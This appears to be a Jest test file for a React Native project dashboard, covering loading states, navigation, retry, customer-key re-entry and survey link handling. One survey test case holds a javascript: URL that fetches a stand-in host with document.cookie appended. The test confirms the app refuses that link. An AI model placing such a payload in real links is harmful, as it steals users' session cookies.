/**
 * @jest-environment ./jest/nodeFetchEnvironment.js
 */
// The project dashboard against the stand-in back end, in a real navigator and store.
import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { demoProject, setUpSandboxStore, type TestStore } from '../../../jest/sandboxStore';
import { navigationRef } from '../../shell/navigationService';
import { validateContratoPhoneNumber } from '../../state/actions/contratoActions';
import type { contrato } from '../../state/types/contrato';
import { renderScreen } from '../testSupport/renderScreen';
import { ContratoDashboard, PILL_DELAY_MS } from './ContratoDashboard';

const kit = setUpSandboxStore();
// Puts spied functions back after each test, so the Linking spies of the survey tests do not reach
// the later ones.
afterEach(() => jest.restoreAllMocks());
/**
 * The paths a full dashboard load must request. The checks look for each path's presence, not for
 * this order.
 */
const FIVE = ['/dashboardv2', '/form', '/contacts-list', '/orders', '/notifications/unread-count'];

/**
 * Without a path this returns the whole request log, whose length then serves as a marker for what
 * came before a press.
 */
const calls = (path?: string) =>
  kit
    .server()
    .requests()
    .filter((request) => path === undefined || request.path === path);

/**
 * The order matters: the log is reset after the store is made, so requests sent while making it
 * are not counted, and faults or canned replies are set up before the first render sends anything.
 */
async function showDashboard(project: contrato, prepare = () => {}): Promise<TestStore> {
  const store = await kit.makeStore([project]);
  kit.server().reset();
  prepare();
  await renderScreen(store, {
    name: 'ContratoDashboard',
    component: ContratoDashboard,
    params: { contrato: project },
  });
  return store;
}

const currentRoute = () => navigationRef.getCurrentRoute();
/**
 * Counts only requests logged from position since on. With five already logged and since at 5, the
 * first load is skipped and all five paths must appear again.
 */
const waitForFive = (since = 0) =>
  waitFor(() => {
    const later = calls().slice(since);
    expect(FIVE.every((path) => later.some((request) => request.path === path))).toBe(true);
  });

describe('project dashboard', () => {
  it("shows placeholders while the figures load, and sends the five requests with the project's key", async () => {
    const project = demoProject(55);
    // The figures come late enough for the placeholders to be seen even on a busy machine.
    await showDashboard(project, () =>
      kit.server().addFault({ path: '/dashboardv2', kind: 'slow', delayMs: 5_000, times: 1 }),
    );
    expect(await screen.findByTestId('dashboard-placeholders')).toBeTruthy();
    expect(screen.queryByTestId('dashboard-today')).toBeNull();
    // Header buttons wait for the figures too.
    expect(screen.queryByTestId('dashboard-notifications')).toBeNull();
    await waitForFive();
    // Comparing with a list of one key checks two things at once: the right key was sent, and each
    // path was requested exactly once.
    for (const path of FIVE) {
      expect(calls(path).map((request) => request.headers.key)).toEqual([project.CUSTOMER_KEY]);
    }
    // The limit is well above the 5 second delay set on the figures, so the wait outlasts the slow
    // reply.
    await screen.findByTestId('dashboard-today', {}, { timeout: 15_000 });
    expect(screen.queryByTestId('dashboard-placeholders')).toBeNull();
    expect(kit.logged()).not.toContain(project.CUSTOMER_KEY);
  });

  it('flips the delivery list 400 ms after the pill is pressed, and back', async () => {
    await showDashboard(demoProject(55));
    const caption = await screen.findByTestId('dashboard-deliveries-caption');
    // The starting caption is remembered rather than written out, and the second press must bring
    // back exactly this text.
    const before = caption.props.children as string;
    const pressed = Date.now();
    await fireEvent.press(screen.getByTestId('dashboard-deliveries-pill'));
    await waitFor(() =>
      expect(screen.getByTestId('dashboard-deliveries-caption').props.children).toBe(
        'All Deliveries:',
      ),
    );
    // The wait above proves only that the caption changed; this lower bound proves it did not
    // change early. The clock was read before the press, so the measured time covers the whole
    // delay.
    expect(Date.now() - pressed).toBeGreaterThanOrEqual(PILL_DELAY_MS);
    await fireEvent.press(screen.getByTestId('dashboard-deliveries-pill'));
    await waitFor(() =>
      expect(screen.getByTestId('dashboard-deliveries-caption').props.children).toBe(before),
    );
  });

  it.each([
    ['a web address opens', 'https://encuestas.example.com/s/55', true],
    [
      'a script address is ignored',
      'javascript:fetch("https://x.example/"+document.cookie)',
      false,
    ],
    ['an app intent is ignored', 'intent://pay#Intent;scheme=bank;end', false],
  ])('survey card: %s', async (_, link, opens) => {
    const canOpen = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    // The platform's own test set-up already mocks both: start from no calls.
    canOpen.mockClear();
    openURL.mockClear();
    await showDashboard(demoProject(55), () =>
      kit.replyOnce('/form', {
        id: 4,
        content: { external_survey_link: link, titulo_botao: 'Encuesta', subtitulo_botao: '2 min' },
      }),
    );
    await screen.findByTestId('dashboard-today');
    await fireEvent.press(await screen.findByTestId('dashboard-survey'));
    // That nothing happens cannot be waited for, so a short pause gives an unwanted opening time
    // to show up before the calls are checked.
    await act(async () => {
      await new Promise((resolve) => setTimeout(resolve, 20));
    });
    // The full call list is compared: exactly one opening with the unchanged link, or none at all.
    expect(openURL.mock.calls).toEqual(opens ? [[link]] : []);
    // A refused link must be turned back before the platform is even asked whether it can open it.
    if (!opens) expect(canOpen).not.toHaveBeenCalled();
    expect(kit.logged()).not.toContain(link);
  });

  it('opens request concrete through the phone check, then straight once the phone is validated', async () => {
    const project = demoProject(55);
    const store = await showDashboard(project);
    await fireEvent.press(await screen.findByTestId('dashboard-request-concrete'));
    await waitFor(() => expect(currentRoute()?.name).toBe('PhoneNumberValidator'));
    // The validation is dispatched straight to the store instead of being typed on the validator
    // screen, then the test returns to the dashboard as a user would.
    await act(async () => {
      store.dispatch(validateContratoPhoneNumber(project, 'ph-77'));
      navigationRef.goBack();
    });

    await fireEvent.press(await screen.findByTestId('dashboard-request-concrete'));
    await waitFor(() => expect(currentRoute()?.name).toBe('RequestConcrete'));
    const params = currentRoute()?.params as { contrato: contrato; isDashboard: boolean };
    expect(params.isDashboard).toBe(true);
    // The project opened with was not validated, so these values show that the dashboard passes on
    // a record brought up to date from the store.
    expect(params.contrato).toMatchObject({ validated: true, phoneId: 'ph-77' });

    // Back on the dashboard, a planning opens with the right to approve it.
    await act(async () => navigationRef.goBack());
    // The rows are looked up afresh, as coming back into focus makes the dashboard load again.
    const rows = await screen.findAllByTestId('dashboard-planning-row');
    await fireEvent.press(rows[0]!);
    await waitFor(() => expect(currentRoute()?.name).toBe('PlanningsDetail'));
    expect(currentRoute()?.params).toMatchObject({
      canApprove: true,
      contrato: { phoneId: 'ph-77' },
    });
    // The detail screen depends on more than its route parameters: the pressed planning must also
    // be in the store as the one being edited.
    expect(store.getState().plannings.editingPlan).not.toBeNull();
  });

  // The fault is set for one reply only, so the first load fails and the one started by the press
  // succeeds.
  it('shows the failure view when the dashboard fails, and loads all five again on a press', async () => {
    await showDashboard(demoProject(56), () =>
      kit.server().addFault({ path: '/dashboardv2', kind: 'status', times: 1 }),
    );
    const retry = await screen.findByTestId('dashboard-retry');
    expect(within(retry).getByText('Internet Error')).toBeTruthy();
    // Taken before the press, so the first load's requests cannot satisfy the wait for five new
    // ones.
    const since = calls().length;
    await fireEvent.press(retry);
    await screen.findByTestId('dashboard-today');
    await waitForFive(since);
    // Without the extension module the notifications button stands alone.
    expect(screen.queryByTestId('dashboard-request-concrete')).toBeNull();
  });
});

describe('customer key re-entry', () => {
  const OLD_KEY = '640285100';
  const NEW_KEY = '640285193';
  // Hands over the whole new text at once, replacing what the input held.
  const typeKey = (digits: string) =>
    fireEvent.changeText(screen.getByTestId('dashboard-key-input'), digits);

  it.each([
    ['on', true],
    ['off', false],
  ])(
    'keeps a refused key as typed, then stores the accepted one (notifications %s)',
    async (_, on) => {
      const project = demoProject(311, { CUSTOMER_KEY: OLD_KEY, PIN: OLD_KEY, notifications: on });
      const store = await showDashboard(project);
      await screen.findByTestId('dashboard-key-reentry');
      // The project was opened with a key, so an empty input shows that the refusal cleared it.
      expect(screen.getByTestId('dashboard-key-input').props.value).toBe('');

      // Fewer than nine digits go as they are; the back end refuses them and they stay.
      await typeKey('6402');
      await fireEvent.press(screen.getByTestId('dashboard-key-save'));
      await waitFor(() => expect(calls('/dashboardv2').at(-1)?.headers.key).toBe('6402'));
      // Leaves time for the refusal to be handled; checked at once, the input would still hold its
      // text even if the refusal were about to clear it.
      await act(async () => {
        await new Promise((resolve) => setTimeout(resolve, 50));
      });
      expect(screen.getByTestId('dashboard-key-input').props.value).toBe('6402');

      await typeKey(NEW_KEY);
      const since = calls().length;
      await fireEvent.press(screen.getByTestId('dashboard-key-save'));
      await screen.findByTestId('dashboard-today');
      // Saving an accepted key sends the figures request alone, not the full set of five.
      expect(
        calls()
          .slice(since)
          .map((request) => request.path),
      ).toEqual(['/dashboardv2']);
      // Both fields must take the new key, since the project started with the old one in each.
      expect(store.getState().contratos.contratosList[0]).toMatchObject({
        CUSTOMER_KEY: NEW_KEY,
        PIN: NEW_KEY,
      });
      // Project 311 has its push tag after the key change only when its notifications were on.
      expect(kit.push().tags.has('12_311')).toBe(on);
      expect(kit.logged()).not.toContain(NEW_KEY);
    },
  );

  it('sends nothing on SAVE while the cells are empty, and keeps asking', async () => {
    const project = demoProject(311, { CUSTOMER_KEY: OLD_KEY, PIN: OLD_KEY });
    const store = await showDashboard(project);
    await screen.findByTestId('dashboard-key-reentry');
    const since = calls().length;
    await fireEvent.press(screen.getByTestId('dashboard-key-save'));
    await act(async () => {
      await new Promise((resolve) => setTimeout(resolve, 50));
    });
    // Checked after a pause, so a request sent slightly late would also be caught.
    expect(calls().slice(since)).toEqual([]);
    expect(screen.getByTestId('dashboard-key-reentry')).toBeTruthy();
    // The stored project must keep its old key, not have it overwritten with the empty input.
    expect(store.getState().contratos.contratosList[0]?.PIN).toBe(OLD_KEY);
  });
});
